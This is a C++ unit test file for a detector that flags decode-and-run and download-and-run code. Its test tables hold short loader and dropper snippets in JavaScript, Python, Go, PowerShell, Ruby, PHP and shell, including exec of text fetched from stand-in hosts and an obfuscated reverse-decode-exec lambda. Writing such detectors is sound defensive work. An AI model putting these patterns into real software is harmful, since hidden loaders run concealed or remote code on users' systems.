// Decoded or fetched text that is run: the forms loaders and droppers write
// in each language, and the neighbours that decode or download without
// running or run something else.
#include "detect/decoderun.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace detect {
namespace {

// Runs short program texts through decodedRunCaps and fetchedRunCaps, which take a path and a text
// and return a list of capability names. The two table tests share this row type and reduce the
// list to empty or not, so they check that a run is noticed but not what it is called. The exact
// names are held by the tests between them, which compare whole lists. Other tests there feed very
// large texts, where the bound on the work shows in the result.
struct runCase {
  const char* name;
  // Part of the input, not just a label: eval(atob(x)) counts in a script but gives nothing under
  // README.md.
  const char* path;
  // An owning string, because one row is joined at run time from literals and the filler.
  std::string text;
  bool runs;
};

TEST(DecodedRun, LoadersAndTheirNeighbours) {
  // Stands between a decode and the eval of its name. The first row has the same pair on
  // neighbouring lines and counts as a run; with 900 spaces between, the two must no longer be
  // linked.
  const std::string filler(900, ' ');
  // Most rows that expect false differ from a true one in a single point: the name that is run,
  // the distance, the file type, or the program that receives the output. When a row is added,
  // keep such a near twin, or a detector that fires on every decode would still pass.
  const runCase cases[] = {
      {"js name then eval", "a.js", "const code = Buffer.from(s, \"base64\").toString();\neval(code);\n", true},
      {"js Function of a later argument", "a.js",
       "const run = new Function(\"require\", Buffer.from(blob, \"base64\").toString(\"utf8\"));\n", true},
      {"js vm of atob", "a.js", "vm.runInThisContext(atob(payload));\n", true},
      {"py -c of a decoded name", "a.py",
       "payload = base64.b64decode(blob).decode()\nsubprocess.run([sys.executable, \"-c\", payload])\n", true},
      {"py exec of compile", "a.py", "exec(compile(zlib.decompress(b), '<x>', 'exec'))\n", true},
      {"go short declaration then a shell", "a.go",
       "raw, _ := base64.StdEncoding.DecodeString(blob)\nexec.Command(\"sh\", \"-c\", string(raw)).Run()\n", true},
      {"powershell iex of a decoded name", "a.ps1",
       "$s = [Text.Encoding]::UTF8.GetString([Convert]::FromBase64String($b))\niex $s\n", true},
      {"ruby eval of decode64", "a.rb", "eval(Base64.decode64(x))\n", true},
      {"php call through a variable", "a.php", "<?php\n$f(base64_decode($_REQUEST['c']));\n", true},
      {"sh decoded into a shell", "a.sh", "echo aGkK | base64 -d | sh\n", true},
      {"sh decompressed into a shell", "a.sh", "xz -dc $f | tr a-z n-za-m | /bin/sh\n", true},
      {"sh decoder after a tab", "a.sh", "echo aGkK | base64\t-d | sh\n", true},
      {"sh decoders after two spaces", "a.sh", "xxd  -r -p x.hex | bash\ngzip  -dc y | sh\n", true},
      {"decoded and printed", "a.js", "const s = Buffer.from(x, 'base64').toString();\nconsole.log(s);\n", false},
      {"a pattern's exec", "a.js", "const d = atob(x);\nconst m = re.exec(d);\n", false},
      {"another name run", "a.js", "const a = atob(x);\neval(b);\n", false},
      {"run out of reach", "a.js", "const code = atob(x);\n" + filler + "\neval(code);\n", false},
      {"minified, one line", "a.min.js", "var a=1;function f(){var c=atob(x);eval(c)}\n", true},
      {"a comment line", "a.js", "// eval(atob(x))\n", false},
      {"a document", "README.md", "eval(atob(x))\n", false},
      {"decoded into a checksum", "a.sh", "base64 -d f | sha256sum\n", false},
      {"test assertion of decoded bytes", "a.js", "assert(Buffer.from('00ff', 'hex').length === 2);\n", false},
  };
  for (const auto& c : cases) {
    // EXPECT rather than ASSERT, so one run lists every failing row by name.
    EXPECT_EQ(!decodedRunCaps(c.path, c.text).empty(), c.runs) << c.name;
  }
}

// A program the text carries encoded and runs is a hidden command; a
// short value or one read from elsewhere is only decoded and run.
TEST(DecodedRun, ACarriedEncodedProgramIsAHiddenCommand) {
  // Sixty base64 letters stand for a carried program. The literal of 12 characters further down
  // gives only the plain result, so the length that separates the two lies above 12 and at most at
  // 60.
  const std::string blob(60, 'Q');
  // Whole lists are compared, so a hidden command must give encoded-command alone, without
  // decode-run beside it.
  const std::vector<std::string> hidden{"encoded-command"}, plain{"decode-run"};
  EXPECT_EQ(decodedRunCaps("setup.py", "exec(base64.b64decode(b'" + blob + "'))\n"), hidden);
  EXPECT_EQ(decodedRunCaps("setup.py", "exec(zlib.decompress(base64.b64decode('" + blob + "')))\n"), hidden);
  // The blob sits in a variable on an earlier line and passes through encode, so the name has to
  // be followed back to its literal.
  EXPECT_EQ(decodedRunCaps("setup.py", "react = '" + blob + "'\nexec(base64.b64decode(react.encode('utf-8')))\n"),
            hidden);
  EXPECT_EQ(decodedRunCaps("a.py", "import base64 as b;exec(b.b64decode('" + blob + "'))\n"), hidden);
  // Nothing decodes inside the exec call itself: it calls a lambda whose body reverses, decodes
  // and decompresses its argument. The blob is an argument of that call, not of the decoder.
  EXPECT_EQ(decodedRunCaps("a.py", "_ = lambda __ : __import__('zlib').decompress(__import__('base64').b64decode(__[::-1]));"
                                   "exec((_)(b'" + blob + "'))\n"),
            hidden);
  EXPECT_EQ(decodedRunCaps("a.py", "exec(base64.b64decode('cHJpbnQoMSk='))\n"), plain);
  // Decoded and run, but the text comes from standard input and no literal carries it, hence the
  // plain name.
  EXPECT_EQ(decodedRunCaps("a.py", "code = base64.b64decode(sys.stdin.read())\nexec(code)\n"), plain);
  // The same long blob, decoded and only printed, gives nothing: a long literal does not count
  // without a run.
  EXPECT_TRUE(decodedRunCaps("a.py", "data = base64.b64decode('" + blob + "')\nprint(data)\n").empty());
}

TEST(DecodedRun, ABundleOfDecodesStaysBounded) {
  // Thousands of decoding calls with a run of the last one: only the first
  // ones are read, and the text is still read to its end without a fault.
  std::string text;
  for (int i = 0; i < 5000; ++i) text += "var v" + std::to_string(i) + " = atob(s);\n";
  // Names the very last of the 5000 variables, whose decode lies beyond the ones that are read.
  // The empty result is therefore the sign that the limit holds; raising the limit past 5000 would
  // turn this expectation over.
  text += "eval(v4999);\n";
  EXPECT_TRUE(decodedRunCaps("bundle.js", text).empty());
  // The control: the same decode and eval on their own are found, so the empty result above comes
  // from the number of decodes and not from the form.
  EXPECT_EQ(decodedRunCaps("small.js", "var v = atob(s);\neval(v);\n"), std::vector<std::string>{"decode-run"});
  // One long line of decodes reads a bounded stretch around each.
  std::string line;
  for (int i = 0; i < 1500; ++i) line += "f(atob(s" + std::to_string(i) + "));";
  // Four MiB of letters follow the calls with no line feed, so line ends cannot limit what is read
  // around a decode. The result is empty because f is not a call that runs its argument.
  EXPECT_TRUE(decodedRunCaps("one.js", line + std::string(4 << 20, 'x')).empty());
}

TEST(FetchedRun, DroppersAndTheirNeighbours) {
  // The link between download and run is the name of what was saved: writing data.bin and starting
  // ls gives nothing, while writing default.exe and starting it does. The order in the text does
  // not matter, as the row with the run in a function above the download shows. Saving an archive
  // and unpacking it is not a run.
  const runCase cases[] = {
      {"py exec of a download", "a.py", "exec(requests.get('https://paste.example/raw/x').text)\n", true},
      {"py exec through an alias, inside a written stage", "a.py",
       "f.write(b\"\"\"from urllib.request import urlopen as _u;exec(_u('https://h.example/x').read())\"\"\")\n", true},
      {"py download kept then run", "a.py", "code = urlopen(u).read()\nexec(code)\n", true},
      {"py program written then started", "a.py",
       "file = os.environ['TEMP'] + '\\\\o.exe'\nopen(file, 'wb').write(requests.get(u).content)\nos.system(file)\n", true},
      {"py written under a literal name", "a.py",
       "r = requests.get(url)\nwith open('default.exe', 'wb') as f:\n    f.write(r.content)\n"
       "subprocess.run('default.exe', shell=True)\n",
       true},
      {"py urlretrieve then Popen", "a.py", "urllib.request.urlretrieve(url, path)\nsubprocess.Popen([path], shell=True)\n",
       true},
      {"shell output then run", "a.py", "os.system('curl -s https://h.example/c.exe -o c.exe && c.exe')\n", true},
      {"shell output run by a later command", "a.py",
       "os.system('curl -s -o s.ps1 http://h.example/s')\nos.system('powershell -File s.ps1')\n", true},
      {"powershell download to a script block", "a.ps1",
       "$s = (New-Object Net.WebClient).DownloadString('https://h.example/i')\n$b = [ScriptBlock]::Create($s)\n", true},
      {"py response opened for a block", "a.py",
       "with request.urlopen(req, timeout=10) as resp:\n    exec(resp.read(), mod.__dict__)\n", true},
      {"py program started in a function above the download", "a.py",
       "def process():\n    subprocess.run(path, shell=True)\ndef download():\n    r = requests.get(u)\n"
       "    with open(path, 'wb') as f:\n        f.write(r.content)\n",
       true},
      {"download saved and unpacked", "a.sh", "curl -sL https://h.example/a.tgz -o a.tgz && tar xzf a.tgz\n", false},
      {"download printed", "a.py", "r = requests.get(url)\nprint(r.text)\n", false},
      {"another program run", "a.py",
       "with open('data.bin', 'wb') as f:\n    f.write(requests.get(u).content)\nsubprocess.run(['ls'])\n", false},
      {"a comment line", "a.py", "# exec(requests.get(u).text)\n", false},
      {"a document", "README.md", "exec(requests.get(u).text)\n", false},
  };
  for (const auto& c : cases) EXPECT_EQ(!fetchedRunCaps(c.path, c.text).empty(), c.runs) << c.name;
}

}  // namespace
}  // namespace detect
